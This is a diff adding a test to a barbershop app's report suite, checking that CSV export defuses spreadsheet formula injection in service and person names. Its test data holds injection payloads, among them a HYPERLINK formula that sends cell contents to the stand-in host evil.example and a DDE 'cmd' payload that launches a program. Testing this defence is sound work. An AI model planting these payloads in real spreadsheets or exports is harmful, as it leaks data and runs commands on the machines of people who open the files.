@@ -214,6 +214,67 @@ describe('reports', () => {
     );
     assert.ok(parsed.every((p) => p.serviceName === 'Cut, "deluxe"' && p.ticketId === ''));
   });
+
+  it('export as text every field a spreadsheet would take for a formula', async () => {
+    const db = f.t.server.ctx.db;
+    const day = '2030-03-12';
+    // [service name as an admin types it, as exported]: blanks before "=" are trimmed away when stored.
+    const SERVICE_NAMES: [string, string][] = [
+      ['=HYPERLINK("http://evil.example/?d="&A2,"Open")', `'=HYPERLINK("http://evil.example/?d="&A2,"Open")`],
+      ['+1+cmd', "'+1+cmd"],
+      ['-2+3', "'-2+3"],
+      ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
+      ['\t=A1 tab', "'=A1 tab"],
+      ['\u00a0=A1 nbsp', "'=A1 nbsp"],
+      ['   =A1 blanks', "'=A1 blanks"],
+      ['Cut = Style', 'Cut = Style'],
+    ];
+    // [a person's name as recorded, as exported]: every start, with quotes, commas and line breaks.
+    const PEOPLE: [string, string][] = [
+      ["=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"],
+      ['+Dela "Junior", Cruz', `'+Dela "Junior", Cruz`],
+      ['-Ana\nMarie', "'-Ana Marie"],
+      ['@Jo\r\nAnn', "'@Jo Ann"],
+      ['\t=1+1, "x"', `'\t=1+1, "x"`],
+      ['\r=1+1', "' =1+1"],
+      ['Ana = Cruz', 'Ana = Cruz'],
+      [' Spaced ', ' Spaced '],
+      ["O'Brien", "O'Brien"],
+    ];
+    const services: { id: string; name: string }[] = [];
+    for (const [name] of SERVICE_NAMES) {
+      services.push(data(await f.t.call('POST', '/services', { token: f.admin.token, body: { name, durationMin: 30, price: 300 } })).service);
+    }
+    const insert = db.prepare(
+      `INSERT INTO service_records (id, ticket_id, source, date_key, customer_id, customer_name, barber_id, barber_name,
+         service_id, service_name, price, completed_at, wait_minutes, service_minutes)
+       VALUES (?, NULL, 'desk', ?, NULL, ?, ?, ?, ?, ?, 300, ?, ?, 2)`,
+    );
+    const count = Math.max(PEOPLE.length, services.length);
+    const expected: string[][] = [];
+    for (let i = 0; i < count; i++) {
+      const customer = PEOPLE[i % PEOPLE.length];
+      const barber = PEOPLE[(i + 1) % PEOPLE.length];
+      const service = services[i % services.length];
+      // A negative number is still a number.
+      const wait = i === 0 ? -1 : i;
+      insert.run(randomUUID(), day, customer[0], f.marco.userId, barber[0], service.id, service.name, `${day}T0${i}:00:00.000Z`, wait);
+      expected.push([customer[1], barber[1], SERVICE_NAMES[i % services.length][1], '300', String(wait)]);
+    }
+
+    const r = await f.t.call('GET', `/reports/export.csv?from=${day}&to=${day}`, { token: f.admin.token });
+    assert.equal(r.text.trim().split('\n').length, count + 1, 'one line per record');
+    const parsed = parse(r.text, { columns: true }) as Record<string, string>[];
+    assert.deepEqual(
+      parsed.map((p) => [p.customerName, p.barberName, p.serviceName, p.price, p.waitMinutes]),
+      expected,
+    );
+    for (const row of parsed) {
+      for (const [column, value] of Object.entries(row)) {
+        assert.doesNotMatch(value, /^[=+@\t\r]|^-(?!\d+$)/, `${column} ${JSON.stringify(value)}`);
+      }
+    }
+  });
 });
 
 describe('earnings', () => {
